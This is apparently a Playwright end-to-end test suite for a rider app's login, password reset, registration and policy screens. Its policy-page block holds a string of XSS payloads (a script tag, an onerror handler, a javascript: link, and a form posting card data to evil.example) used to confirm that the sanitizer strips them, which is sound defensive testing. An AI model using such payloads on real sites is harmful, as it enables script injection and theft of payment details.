import { readFileSync } from 'node:fs';
import type { Locator, Page } from '@playwright/test';
import { animationsDone, demo, expect, screenshot, test } from './fixtures.ts';
import { smsCode } from './api.ts';
import { table, type Table } from './tables.ts';

const languages = { en: table('en'), hi: table('hi') };

/** The seed's second approved rider, whose password the reset tests change. */
const otherRider = { mobile: '9876501234', password: 'Demo@1234' };
/**
 * Real PNG bytes, used as the picture an applicant uploads, since the cropper has to be able to
 * decode it.
 */
const logo = readFileSync(new URL('../app/public/assets/images/rider_app_logo.png', import.meta.url));

/**
 * Must be called before openLogin: an init script runs ahead of the page's own scripts on each
 * navigation, so the app finds the language already stored when it starts. The code is passed as
 * an argument because the callback is serialised into the browser and cannot see this scope.
 */
async function withLanguage(page: Page, code: string) {
  await page.addInitScript((value) => localStorage.setItem('CapacitorStorage.languageCode', value), code);
}

async function openLogin(page: Page) {
  await page.goto('/');
  await expect(page.getByTestId('login')).toBeVisible({ timeout: 6000 });
}

/**
 * Fills and submits only; the caller asserts the outcome. The table must match the language the
 * page was opened in, because the button is found by its translated label.
 */
async function signIn(login: Locator, t: Table, rider: { mobile: string; password: string }) {
  await login.locator('input[name=mobile]').fill(rider.mobile);
  await login.locator('input[name=password]').fill(rider.password);
  await login.getByRole('button', { name: t.SIGNIN_LBL }).click();
}

/**
 * Resolved afresh at each use. An assertion directly on it needs exactly one status element on the
 * page, while chaining getByText picks one message out even if another is still showing.
 */
const snackbar = (page: Page) => page.getByRole('status');

/** A screenshot once the page transitions and dialog animations are over (spinners run on forever). */
async function settled(page: Page, name: string) {
  await animationsDone(page);
  await screenshot(page, name);
}

// Runs the tests in order on one worker and skips the rest after a failure, because later tests
// meet the passwords and applicants earlier ones left behind.
test.describe.configure({ mode: 'serial' });

// The tests change passwords and add an applicant: the next file on this worker gets the seed back.
test.afterAll(({ office }) => {
  // The reset undoes passwords and applicants, and mode 1 is the one the cloud test also returns
  // to when it ends.
  office.ops('reset');
  office.ops('auth-mode', '1');
});

test('the demo login lands on home with the rider stored', async ({ page }) => {
  await openLogin(page);
  await settled(page, 'login-en');
  await page.getByRole('button', { name: 'Demo Login' }).click();

  await expect(page.getByTestId('home')).toBeVisible({ timeout: 8000 });
  // Local storage yields null for an absent key, so the expected null token asserts that no token
  // is kept under that key. The flag is compared with the string 'true', since local storage holds
  // only strings.
  const stored = await page.evaluate(() => ({
    flag: localStorage.getItem('CapacitorStorage.Lumtaro Rider App+_islogin'),
    mobile: localStorage.getItem('CapacitorStorage.mobile'),
    token: localStorage.getItem('CapacitorStorage.token'),
  }));
  expect(stored).toEqual({ flag: 'true', mobile: demo.mobile, token: null });
});

test('the login screen validates, keeps only digits and shows the Done bar over the number keyboard', async ({
  page,
}) => {
  await openLogin(page);
  await page.getByRole('button', { name: 'Sign In' }).click();
  // One message for each empty field, the mobile number and the password.
  await expect(page.getByText('This field is required')).toHaveCount(2);

  const mobile = page.locator('input[name=mobile]');
  // The fill arrives as one whole value, as a paste would: the hyphen and the space are dropped
  // and the ten digits stay.
  await mobile.fill('98765-432 10');
  await expect(mobile).toHaveValue('9876543210');
  await expect(page.locator('.kit-input-done-view')).toBeVisible();
  await settled(page, 'login-errors-done-bar');
  await page.getByRole('button', { name: 'Done' }).click();
  await expect(page.locator('.kit-input-done-view')).toHaveCount(0);

  await page.locator('input[name=password]').fill('Wrong@1234');
  await page.getByRole('button', { name: 'Sign In' }).click();
  await expect(snackbar(page)).toHaveText('Invalid mobile number or password');
  await expect(page.getByTestId('login')).toBeVisible();
  // A refused login must release the button, or the rider could not try again.
  await expect(page.getByRole('button', { name: 'Sign In' })).toHaveAttribute('aria-busy', 'false');
});

test('a screen not fetched yet offline comes by itself with the network; the reset forms sent offline keep what was typed', async ({
  page,
  context,
  office,
}) => {
  const offlineLine = page.getByTestId('offline-line');
  const offline = async (on: boolean) => {
    await context.setOffline(on);
    await expect(offlineLine).toHaveText(on ? /You are offline/ : '');
  };
  /** The form's own line says it, nothing else does, and no retry view takes the form's place. */
  const saidInPlace = async (form: Locator) => {
    await expect(form.getByTestId('no-connection')).toContainText('No Internet Connection');
    await expect(page.getByRole('button', { name: 'Try Again' })).toHaveCount(0);
    await expect(snackbar(page)).toHaveCount(0);
  };
  await openLogin(page);
  try {
    await offline(true);
    await page.getByRole('button', { name: 'Forgot Password?' }).click();
    await expect(page.getByText('No Internet Connection')).toBeVisible();
    await settled(page, 'lazy-screen-offline');
    await offline(false);
    const send = page.getByTestId('send-otp');
    await expect(send).toBeVisible({ timeout: 5000 });

    // Send OTP, verify OTP and set password, each tapped offline first, then once online.
    const codes = () =>
      office
        .ops('sms', otherRider.mobile)
        .split('\n')
        .filter((line) => line.includes(otherRider.mobile)).length;
    const before = codes();
    await send.locator('input[name=mobile]').fill(otherRider.mobile);
    await offline(true);
    await send.getByRole('button', { name: 'Get Password' }).click();
    await saidInPlace(send);
    await expect(send.locator('input[name=mobile]')).toHaveValue(otherRider.mobile);
    await settled(page, 'send-otp-offline');
    await offline(false);
    await send.getByRole('button', { name: 'Get Password' }).click();
    const verify = page.getByTestId('verify-otp');
    await expect(verify).toBeVisible();
    expect(codes()).toBe(before + 1);

    const code = await smsCode(office, otherRider.mobile);
    await verify.locator('input[name=otp]').fill(code);
    await offline(true);
    await verify.getByRole('button', { name: 'Verify and Proceed' }).click();
    await saidInPlace(verify);
    await expect(verify.locator('input[name=otp]')).toHaveValue(code);
    await offline(false);
    await verify.getByRole('button', { name: 'Verify and Proceed' }).click();
    const reset = page.getByTestId('set-password');
    await expect(reset).toBeVisible({ timeout: 5000 });

    const newPassword = 'Offline#Reset24';
    await reset.locator('input[name=new-password]').fill(newPassword);
    await reset.locator('input[name=confirm-password]').fill(newPassword);
    await offline(true);
    await reset.getByRole('button', { name: 'Set Password' }).click();
    await saidInPlace(reset);
    await expect(reset.locator('input[name=confirm-password]')).toHaveValue(newPassword);
    await offline(false);
    await reset.getByRole('button', { name: 'Set Password' }).click();
    await expect(snackbar(page).getByText('Password reset successfully')).toBeVisible();
    const login = page.getByTestId('login');
    await expect(login).toBeVisible({ timeout: 5000 });
    await signIn(login, languages.en, { mobile: otherRider.mobile, password: newPassword });
    await expect(page.getByTestId('home')).toBeVisible({ timeout: 8000 });
  } finally {
    await context.setOffline(false);
  }
});

for (const code of ['en', 'hi'] as const) {
  test(`a forgotten password is reset by SMS code and the new one logs in (${code})`, async ({
    page,
    office,
  }) => {
    const t = languages[code];
    // Each language resets a different rider, so neither pass depends on the password the other
    // one set. After both, neither rider has the seed password, so a later test that signs in with
    // it would fail.
    const rider = code === 'en' ? otherRider : { ...demo };
    const newPassword = `Fresh#${code}2024`;
    await withLanguage(page, code);
    await openLogin(page);
    // Only the Hindi login is captured here, as the first test already takes the English one.
    if (code === 'hi') await settled(page, 'login-hi');

    await page.getByRole('button', { name: t.FORGOT_PASSWORD_LBL }).click();
    const send = page.getByTestId('send-otp');
    await expect(send).toBeVisible();
    await expect(send.getByRole('heading', { name: t.FORGOT_PASSWORDTITILE })).toBeVisible();
    await send.locator('input[name=mobile]').fill(rider.mobile);
    await settled(page, `send-otp-${code}`);
    await send.getByRole('button', { name: t.GET_PASSWORD }).click();

    const verify = page.getByTestId('verify-otp');
    await expect(verify).toBeVisible();
    await expect(verify.getByText(`+91-${rider.mobile}`)).toBeVisible();
    // In this mode the code is looked up by the bare mobile number; the cloud test looks it up
    // with +91 in front.
    await verify.locator('input[name=otp]').fill(await smsCode(office, rider.mobile));
    await settled(page, `verify-otp-${code}`);
    await verify.getByRole('button', { name: t.VERIFY_AND_PROCEED }).click();
    // This message is matched in English in both passes, so it is a literal and not a table entry.
    await expect(snackbar(page)).toHaveText('OTP verified successfully');

    const reset = page.getByTestId('set-password');
    await expect(reset).toBeVisible({ timeout: 5000 });
    await reset.locator('input[name=new-password]').fill(newPassword);
    // One extra character makes the two fields differ, so the first submit must stop at the
    // mismatch message and leave the form open for the corrected one.
    await reset.locator('input[name=confirm-password]').fill(`${newPassword}x`);
    await reset.getByRole('button', { name: t.SET_PASSWORD }).click();
    await expect(reset.getByText(t.CON_PASS_NOT_MATCH_MSG)).toBeVisible();
    await settled(page, `set-password-${code}`);
    await reset.locator('input[name=confirm-password]').fill(newPassword);
    await reset.getByRole('button', { name: t.SET_PASSWORD }).click();
    await expect(snackbar(page).getByText(t.PASS_SUCCESS_MSG)).toBeVisible();

    await expect(reset).toHaveCount(0, { timeout: 5000 });
    // The fresh login takes the place of the one that started the flow: the stack holds one.
    await expect(page.getByTestId('login')).toHaveCount(1);
    const login = page.getByTestId('login');
    await expect(login).toBeVisible();
    // Signing in with the new password proves that the server stored it, which the success message
    // alone would not.
    await signIn(login, t, { mobile: rider.mobile, password: newPassword });
    await expect(page.getByTestId('home')).toBeVisible({ timeout: 8000 });
  });
}

test('in cloud mode the code comes from the phone verification and resend waits its minute', async ({
  page,
  office,
}) => {
  // The mode is switched on the back office, not in the page, so it outlives this test unless the
  // finally block sets it back.
  office.ops('auth-mode', '0');
  try {
    await openLogin(page);
    await page.getByRole('button', { name: 'Forgot Password?' }).click();
    const send = page.getByTestId('send-otp');
    await send.locator('input[name=mobile]').fill(otherRider.mobile);
    await send.getByRole('button', { name: 'Get Password' }).click();
    const verify = page.getByTestId('verify-otp');
    await expect(verify).toBeVisible();
    // The code may not have arrived yet. A failed lookup becomes an empty string, which does not
    // match six digits, so the poll tries again until a code is there or time runs out.
    await expect.poll(() => smsCode(office, `+91${otherRider.mobile}`).catch(() => '')).toMatch(/^\d{6}$/);

    await verify.getByRole('button', { name: 'Resend OTP' }).click();
    await expect(snackbar(page)).toHaveText('Please wait a moment before asking for a new OTP');

    // Five digits, one short of a full code, so the form asks for the OTP again instead of moving
    // on.
    await verify.locator('input[name=otp]').fill('00000');
    await verify.getByRole('button', { name: 'Verify and Proceed' }).click();
    await expect(snackbar(page).getByText('Please enter the OTP')).toBeVisible();

    await verify.locator('input[name=otp]').fill(await smsCode(office, `+91${otherRider.mobile}`));
    await verify.getByRole('button', { name: 'Verify and Proceed' }).click();
    const reset = page.getByTestId('set-password');
    await expect(reset).toBeVisible({ timeout: 6000 });

    // The verification's one-time ticket goes with the new password, and it opens the account.
    const newPassword = 'Cloud#Reset2024';
    await reset.locator('input[name=new-password]').fill(newPassword);
    await reset.locator('input[name=confirm-password]').fill(newPassword);
    // The wait starts before the click; started afterwards, it could miss a request that had
    // already gone out.
    const sent = page.waitForRequest((request) => request.url().endsWith('/reset_password'));
    await reset.getByRole('button', { name: 'Set Password' }).click();
    expect(new URLSearchParams((await sent).postData() ?? '').get('reset_token')).toMatch(/^[\w-]{43}$/);
    await expect(snackbar(page).getByText('Password reset successfully')).toBeVisible();
    // A locator is resolved when used, so this picks the topmost login at sign-in time even if the
    // one that started the flow is still in the page.
    const login = page.getByTestId('login').last();
    await expect(reset).toHaveCount(0, { timeout: 5000 });
    await signIn(login, languages.en, { mobile: otherRider.mobile, password: newPassword });
    await expect(page.getByTestId('home')).toBeVisible({ timeout: 8000 });
  } finally {
    office.ops('auth-mode', '1');
  }
});

test('the country picker searches the dial codes, starting on India', async ({ page }) => {
  await openLogin(page);
  await page.getByRole('button', { name: 'Forgot Password?' }).click();
  await expect(page.getByTestId('send-otp')).toBeVisible();
  await page.getByRole('button', { name: 'Country code +91' }).click();
  const dialog = page.getByRole('dialog');
  await expect(dialog.getByRole('heading', { name: 'Select Country' })).toBeVisible();
  await settled(page, 'country-dialog-en');
  // The digits are typed without a plus sign and must narrow the list to one entry, so the click
  // below needs no further choice.
  await dialog.getByLabel('Select country code').fill('1684');
  await expect(dialog.getByRole('option')).toHaveCount(1);
  await dialog.getByRole('option').click();
  await expect(page.getByRole('button', { name: 'Country code +1684' })).toBeVisible();
});

test('in Hindi the country names are Hindi too', async ({ page }) => {
  await withLanguage(page, 'hi');
  await openLogin(page);
  await page.getByRole('button', { name: languages.hi.FORGOT_PASSWORD_LBL }).click();
  await page.getByRole('button', { name: `${languages.hi.COUNTRY_CODE_LBL} +91` }).click();
  const dialog = page.getByRole('dialog');
  await dialog.getByLabel(languages.hi.SELECT_COUNTRY_CODE_LBL).fill('भारत');
  // With an array, toContainText accepts extra options around the match, so this holds even if
  // other names also fit the search.
  await expect(dialog.getByRole('option')).toContainText(['भारत']);
  await settled(page, 'country-dialog-hi');
});

for (const code of ['en', 'hi'] as const) {
  test(`an applicant registers with a picture and two cities, and waits for approval (${code})`, async ({
    page,
    office,
  }) => {
    const t = languages[code];
    const mobile = code === 'en' ? '9123456780' : '9123456781';
    await withLanguage(page, code);
    await openLogin(page);
    await page.getByRole('button', { name: t.CREATE_YOUR_ACCOUNT }).click();
    const form = page.getByTestId('registration');
    await expect(form).toBeVisible();
    await expect(form.getByRole('heading', { name: t.REGISTRATION })).toBeVisible();

    await form.getByRole('button', { name: t.SUBMIT }).click();
    await expect(form.getByText(t.USER_REQUIRED)).toBeVisible();
    await settled(page, `registration-errors-${code}`);

    await form.locator('input[name=name]').fill('  Asha Patil');
    await form.locator('input[name=email]').fill(`asha.${code}@example.com`);
    await form.locator('input[name=mobile]').fill(mobile);
    await form.locator('input[name=password]').fill('Rider@2024');
    await form.locator('input[name=confirmation]').fill('Rider@2024');
    await form.locator('input[name=address]').fill('12 MG Road, Pune ');

    const search = form.locator('input[name=city]');
    await search.fill('ab');
    const options = form.getByRole('option');
    await expect(options).toHaveText(['Ahmedabad', 'Hyderabad']);
    await settled(page, `registration-cities-${code}`);
    await options.filter({ hasText: 'Hyderabad' }).click();
    await expect(search).toHaveValue('');
    await search.fill('ahm');
    await form.getByRole('option', { name: 'Ahmedabad' }).click();
    await expect(form.locator('.reg-chip-name')).toHaveText(['Hyderabad', 'Ahmedabad']);

    await form.getByRole('button', { name: t.UPLOAD_LICENCE_HINT }).click();
    const sheet = page.getByRole('dialog');
    await expect(sheet.getByRole('heading', { name: t.PROFILE_PICTURE })).toBeVisible();
    if (code === 'en') await settled(page, 'registration-picture-sheet');
    const chooser = page.waitForEvent('filechooser');
    await sheet.getByRole('button', { name: t.GALLERY }).click();
    await (await chooser).setFiles({ name: 'licence.png', mimeType: 'image/png', buffer: logo });

    const cropper = page.locator('.image-cropper');
    await expect(cropper).toBeVisible();
    await page.getByRole('button', { name: '1:1' }).click();
    if (code === 'en') await settled(page, 'registration-cropper');
    await cropper.getByRole('button', { name: t.SAVE_LBL }).click();
    await expect(cropper).toHaveCount(0);
    await expect(form.getByText(t.LICENCE_UPLOADED)).toBeVisible();
    await expect(form.locator('.reg-avatar-picture')).toBeVisible();
    await settled(page, `registration-filled-${code}`);

    // Offline, the application stays as filled in and says so above the button; online, one tap sends it.
    let sent = 0;
    page.on('request', (request) => void (request.url().endsWith('/register_rider') && (sent += 1)));
    const registration = page.getByTestId('registration');
    await page.context().setOffline(true);
    await expect(page.getByTestId('offline-line')).not.toHaveText('');
    await registration.getByRole('button', { name: t.SUBMIT }).click();
    await expect(registration.getByTestId('no-connection')).toContainText(t.NO_INTERNET);
    await expect(page.getByRole('button', { name: t.TRY_AGAIN_INT_LBL })).toHaveCount(0);
    await expect(form.locator('input[name=email]')).toHaveValue(`asha.${code}@example.com`);
    await expect(form.locator('.reg-chip-name')).toHaveText(['Hyderabad', 'Ahmedabad']);
    await expect(form.locator('.reg-avatar-picture')).toBeVisible();
    await page.context().setOffline(false);
    await expect(page.getByTestId('offline-line')).toHaveText('');

    await registration.getByRole('button', { name: t.SUBMIT }).click();
    await expect(snackbar(page).getByText(t.REGISTRATION_SUCCESS_MSG)).toBeVisible({ timeout: 8000 });
    await expect(page.getByTestId('registration')).toHaveCount(0);
    await expect(page.getByTestId('login')).toBeVisible();
    expect(office.ops('riders')).toMatch(new RegExp(`${mobile}\\s+Asha Patil\\s+pending`));
    expect(sent).toBe(1);
  });
}

test.describe('policy pages', () => {
  const hostile =
    '<h2>Terms</h2><p>Ride safely.</p>' +
    '<script>window.__ran = "script"</script>' +
    '<img src="x" onerror="window.__ran = \'handler\'">' +
    '<p><a id="bad" href="javascript:window.__ran=\'link\'">A bad link</a></p>' +
    '<p><a href="https://www.lumtaro.com/rider-terms">The full terms</a></p>' +
    '<div style="position:fixed;inset:0;background:red">cover</div>' +
    '<form action="https://evil.example/steal"><input name="card"></form>' +
    '<iframe src="https://evil.example/"></iframe><style>body{display:none}</style>';

  test.describe('with hostile terms', () => {
    // The handler in the hostile terms is refused by the sanitizer and, behind it, by the policy.
    test.use({ expectedCspViolations: [/inline event handler|script-src-attr inline/] });

    test('the terms run no script, a "javascript:" link opens nothing and a web link opens outside', async ({
      page,
    }) => {
      await page.route('**/admin/rider/app/v1/api/get_settings', async (route) => {
        const body = route.request().postData() ?? '';
        if (!body.includes('rider_terms_conditions')) return route.continue();
        return route.fulfill({ json: { error: false, message: '', data: hostile } });
      });
      await page
        .context()
        .route('https://www.lumtaro.com/**', (route) => route.fulfill({ body: 'terms page' }));
      await openLogin(page);
      await page.getByRole('button', { name: 'Terms & Conditions' }).click();

      const html = page.getByTestId('policy-html');
      await expect(html.getByRole('heading', { name: 'Terms' })).toBeVisible();
      await expect(page.getByRole('heading', { name: 'Terms & Conditions' })).toBeVisible();
      expect(await html.evaluate((node) => node.innerHTML)).not.toMatch(
        /<script|<iframe|<form|<style|onerror|style=|javascript:/i,
      );
      await settled(page, 'terms-hostile-en');

      const popups: string[] = [];
      page.on('popup', (popup) => popups.push(popup.url()));
      const before = page.url();
      await html.getByText('A bad link').click();
      // The good link, tapped next, opens its page after whatever the bad one did: nothing, when the
      // bad one was refused.
      const popup = page.waitForEvent('popup');
      await html.getByText('The full terms').click();
      expect((await popup).url()).toBe('https://www.lumtaro.com/rider-terms');
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined();
      expect(popups).toEqual(['https://www.lumtaro.com/rider-terms']);
      expect(page.url()).toBe(before);
    });
  });

  for (const code of ['en', 'hi'] as const) {
    test(`the privacy policy from the back office shows in its card (${code})`, async ({ page }) => {
      const t = languages[code];
      await withLanguage(page, code);
      await openLogin(page);
      await page.getByRole('button', { name: t.PRIVACY_POLICY_LBL }).click();
      await expect(page.getByRole('heading', { name: t.PRIVACY, exact: true })).toBeVisible();
      await expect(page.getByTestId('policy-html').getByRole('link').first()).toBeVisible();
      await settled(page, `privacy-${code}`);
      await page.getByRole('button', { name: t.BACK_LBL }).click();
      await expect(page.getByTestId('login')).toBeVisible();
    });
  }
});
